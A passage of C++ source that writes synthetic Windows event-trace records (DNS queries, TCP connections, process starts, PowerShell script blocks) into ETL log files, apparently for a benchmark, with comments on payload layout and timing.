                                                      : kPowerShellGuid;
      h.descriptor = {4104, 1, 0x11, 5, 15, 2, 0x8000000000000000};
      break;
  }
  return h;
}

// The payload carries no names, lengths or padding, so a reader finds a field only by the order
// and width of those before it. Adding, dropping or resizing one shifts everything after it.
void AppendUserData(std::vector<std::uint8_t>& out, const TraceEvent& e) {
  if (const auto* q = std::get_if<DnsQuery>(&e.body)) {
    AppendUtf16(out, q->name);
    PutLe(out, q->type, 4);
    PutLe(out, q->options, 8);
    AppendUtf16(out, q->servers);
    PutLe(out, q->isNetwork, 4);
    PutLe(out, q->networkIndex, 4);
    PutLe(out, q->interfaceIndex, 4);
    PutLe(out, q->isAsync, 4);
  } else if (const auto* c = std::get_if<TcpConnect>(&e.body)) {
    // Both addresses take 16 bytes for IPv6 and 4 for IPv4, which moves all later fields by 24
    // bytes between the two.
    const std::size_t addr = c->v6 ? 16 : 4;
    PutLe(out, c->pid, 4);
    PutLe(out, 0, 4);  // size
    out.insert(out.end(), c->daddr.begin(), c->daddr.begin() + addr);
    out.insert(out.end(), c->saddr.begin(), c->saddr.begin() + addr);
    // The ports are big-endian, unlike the other numbers in this payload.
    PutBe16(out, c->dport);
    PutBe16(out, c->sport);
    PutLe(out, c->mss, 2);
    PutLe(out, 1, 2);      // sackopt
    PutLe(out, 0, 2);      // tsopt
    PutLe(out, 1, 2);      // wsopt
    PutLe(out, 64240, 4);  // rcvwin
    PutLe(out, 8, 2);      // rcvwinscale
    PutLe(out, 8, 2);      // sndwinscale
    PutLe(out, 0, 4);      // seqnum
    // connid: a pointer in real 64-bit logs, wider than the manifest's
    // UInt32; a decoder reads the first 4 bytes and leaves the rest.
    PutLe(out, 0, 8);
  } else if (const auto* s = std::get_if<ProcessStart>(&e.body)) {
    PutLe(out, s->processId, 4);
    PutLe(out, e.ticks, 8);  // CreateTime
    PutLe(out, s->parent, 4);
    PutLe(out, s->session, 4);
    PutLe(out, 0, 4);  // Flags
    AppendUtf16(out, s->image);
    PutLe(out, s->checksum, 4);
    PutLe(out, s->timeDateStamp, 4);
    AppendUtf16(out, "");  // PackageFullName
    AppendUtf16(out, "");  // PackageRelativeAppId
  } else {
    const auto& b = std::get<ScriptBlock>(e.body);
    PutLe(out, static_cast<std::uint32_t>(b.number), 4);
    PutLe(out, static_cast<std::uint32_t>(b.total), 4);
    // Each part is written with its own NUL, so a split script is joined by dropping these
    // terminators.
    AppendUtf16(out, b.text);
    AppendUtf16(out, b.id);
    AppendUtf16(out, b.path);
  }
}

base::Result<EtlTraceWriter> EtlTraceWriter::Create(
    etw::EtlWriter::Output out) {
  etw::EtlLogSpec spec;
  spec.bufferSize = 64 * 1024;
  spec.processors = 2;
  // One count is 100 ns, the unit of the generator's ticks. EtlHeader adds tick differences
  // without converting them, so another frequency would stretch or shrink the times read back.
  spec.perfFreq = 10'000'000;
  // The start as wall time, paired with the same moment on the event clock below. The pair lets a
  // reader turn an event's timestamp into a date.
  spec.startTime = static_cast<std::int64_t>(TraceGenerator::kStartTicks);
  spec.startTimestamp = kEtlStartTimestamp;
  auto w = etw::EtlWriter::Create(spec, std::move(out));
  // A failure to set up the writer is passed on with its error unchanged.
  if (!w) return base::Fail(w.error());
  return EtlTraceWriter(std::move(*w));
}

base::Result<void> EtlTraceWriter::Add(const TraceEvent& e) {
  // The buffer is a member that is emptied and refilled, so its memory is reused from event to
  // event. Without the clear, each payload would start with the previous ones.
  data_.clear();
  AppendUserData(data_, e);
  return w_.AddEvent(EtlHeader(e), data_);
}

}  // namespace sorix::bench
